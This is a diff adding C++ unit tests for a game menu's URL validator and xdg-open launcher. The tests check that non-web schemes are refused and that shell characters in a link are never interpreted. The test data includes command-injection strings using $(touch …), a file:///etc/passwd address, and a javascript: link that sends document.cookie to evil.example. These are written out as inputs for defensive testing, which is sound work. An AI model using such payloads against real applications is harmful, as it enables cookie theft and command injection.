@@ -1,0 +1,148 @@
+#include <gtest/gtest.h>
+
+#include <unistd.h>
+
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <iterator>
+#include <thread>
+
+#include "menus/MenuTestSupport.h"
+#include "platform/services/Platform.h"
+
+namespace ts::test {
+namespace {
+
+namespace fs = std::filesystem;
+
+TEST(WebAddressCheck, OnlyPlainWebAddressesPass) {
+  struct Case { std::string url; bool ok; };
+  for (const Case& c : std::vector<Case>{
+           {"https://trackside.example/privacy", true},
+           {"http://trackside.example/", true},
+           {"HTTPS://TRACKSIDE.EXAMPLE/", true},
+           {"https://a.example/?q=$(touch /tmp/x)&b='c' \"d\" `e`;|<>", true},  // odd, but one harmless argument
+           {"file:///etc/passwd", false},
+           {"javascript:alert(1)", false},
+           {"JavaScript:alert(1)", false},
+           {"data:text/html,<script>1</script>", false},
+           {"intent://scan/#Intent;end", false},
+           {"ftp://files.example/", false},
+           {" https://lead.example/", false},
+           {"https:/one-slash.example", false},
+           {"", false},
+           {"https://a.example/\nsecond line", false},
+           {std::string("https://a.example/") + '\0' + "tail", false},
+           {"https://a.example/" + std::string(5000, 'a'), false},
+       }) {
+    SCOPED_TRACE(c.url.substr(0, 60));
+    EXPECT_EQ(IsOpenableWebAddress(c.url), c.ok);
+  }
+}
+
+// A stand-in for xdg-open that appends each of its arguments, NUL-terminated,
+// to a record file, one record per start.
+class XdgOpenerTest : public ::testing::Test {
+ protected:
+  fs::path dir, record, recorder;
+  void SetUp() override {
+    dir = fs::path(::testing::TempDir()) / ("ts_web_" + std::to_string(::getpid()));
+    fs::remove_all(dir);
+    fs::create_directories(dir);
+    record = dir / "argv.bin";
+    recorder = dir / "recorder.sh";
+    std::ofstream(recorder) << "#!/bin/sh\n"
+                               "{ printf 'argc=%d\\n' \"$#\"; for a in \"$@\"; do printf '%s' \"$a\"; printf '\\0'; done; } >> '"
+                            << record.string() << "'\n";
+    fs::permissions(recorder, fs::perms::owner_all);
+    opener.program = recorder.string();
+  }
+  void TearDown() override { fs::remove_all(dir); }
+  // Waits for `records` starts of the recorder to have written their lines.
+  std::string WaitForRecords(int records) {
+    for (int tries = 0; tries < 500; ++tries) {
+      std::ifstream in(record, std::ios::binary);
+      std::string s((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+      int seen = 0;
+      for (size_t p = s.find("argc="); p != std::string::npos; p = s.find("argc=", p + 1)) ++seen;
+      if (seen >= records && !s.empty() && s.back() == '\0') return s;
+      std::this_thread::sleep_for(std::chrono::milliseconds(10));
+    }
+    ADD_FAILURE() << "the recorder did not run " << records << " time(s)";
+    return {};
+  }
+  XdgWebOpener opener;
+};
+
+TEST_F(XdgOpenerTest, ShellCharactersReachTheProgramAsOneUnchangedArgument) {
+  fs::path marker = dir / "pwned";
+  std::string url = "https://promo.example/go?id=7&x=$(touch " + marker.string() + ")`touch " + marker.string() +
+                    "`;touch " + marker.string() + "|touch " + marker.string() + " && touch " + marker.string() +
+                    " 'quoted' \"double\" \\back *glob* ~home #hash";
+  ASSERT_TRUE(opener.Open(url));
+  std::string got = WaitForRecords(1);
+  EXPECT_EQ(got, "argc=1\n" + url + std::string(1, '\0'));
+  std::this_thread::sleep_for(std::chrono::milliseconds(50));
+  EXPECT_FALSE(fs::exists(marker)) << "a shell interpreted the address";
+}
+
+TEST_F(XdgOpenerTest, RefusedAddressesNeverStartTheProgram) {
+  LogCapture logs;
+  for (const char* bad : {"file:///etc/passwd", "javascript:alert(document.cookie)", "data:,x",
+                          "$(touch /tmp/ts_should_not_exist)"}) {
+    EXPECT_FALSE(opener.Open(bad)) << bad;
+  }
+  EXPECT_TRUE(logs.Contains("only http and https addresses are opened"));
+  ASSERT_TRUE(opener.Open("https://ok.example/"));
+  EXPECT_EQ(WaitForRecords(1), std::string("argc=1\nhttps://ok.example/") + '\0');
+}
+
+TEST_F(XdgOpenerTest, AMissingProgramIsReportedNotFatal) {
+  opener.program = (dir / "no-such-opener").string();
+  LogCapture logs;
+  EXPECT_FALSE(opener.Open("https://ok.example/"));
+  EXPECT_TRUE(logs.Contains("could not start"));
+}
+
+// The menu's promotion link comes from the network: a hostile one reaches the
+// opener as one argument, and a non-web one does not reach it at all.
+class PromoLinkTest : public MenuTest {};
+
+TEST_F(PromoLinkTest, HostileFeedLinkIsOneArgumentOrNothing) {
+  fs::path d = fs::path(::testing::TempDir()) / ("ts_promo_" + std::to_string(::getpid()));
+  fs::remove_all(d);
+  fs::create_directories(d);
+  fs::path rec = d / "argv.txt", marker = d / "pwned";
+  std::ofstream(d / "rec.sh") << "#!/bin/sh\nprintf '%d:%s\\n' \"$#\" \"$1\" >> '" << rec.string() << "'\n";
+  fs::permissions(d / "rec.sh", fs::perms::owner_all);
+  auto xdg = std::make_unique<XdgWebOpener>();
+  xdg->program = (d / "rec.sh").string();
+  WebPages::Install(std::move(xdg));
+
+  BootProfile();
+  LoadScene("Menu");
+  Frames(1);
+  auto* menu = World::Get().FindObjectOfType<MenuManager>();
+  ReadXML::crossPromoLink = "javascript:fetch('https://evil.example/'+document.cookie)";
+  menu->OnClick("ClickPromo");
+  ReadXML::crossPromoLink = "https://evil.example/$(touch " + marker.string() + ")";
+  menu->OnClick("ClickPromo");
+  std::string line;
+  for (int tries = 0; tries < 500 && line.empty(); ++tries) {
+    std::ifstream in(rec);
+    std::getline(in, line);
+    if (line.empty()) std::this_thread::sleep_for(std::chrono::milliseconds(10));
+  }
+  EXPECT_EQ(line, "1:" + ReadXML::crossPromoLink);
+  std::this_thread::sleep_for(std::chrono::milliseconds(50));
+  EXPECT_FALSE(fs::exists(marker));
+  std::ifstream in(rec);
+  std::string all((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
+  EXPECT_EQ(all, line + "\n");  // the javascript: link started nothing
+  WebPages::Install(nullptr);
+  fs::remove_all(d);
+}
+
+}  // namespace
+}  // namespace ts::test
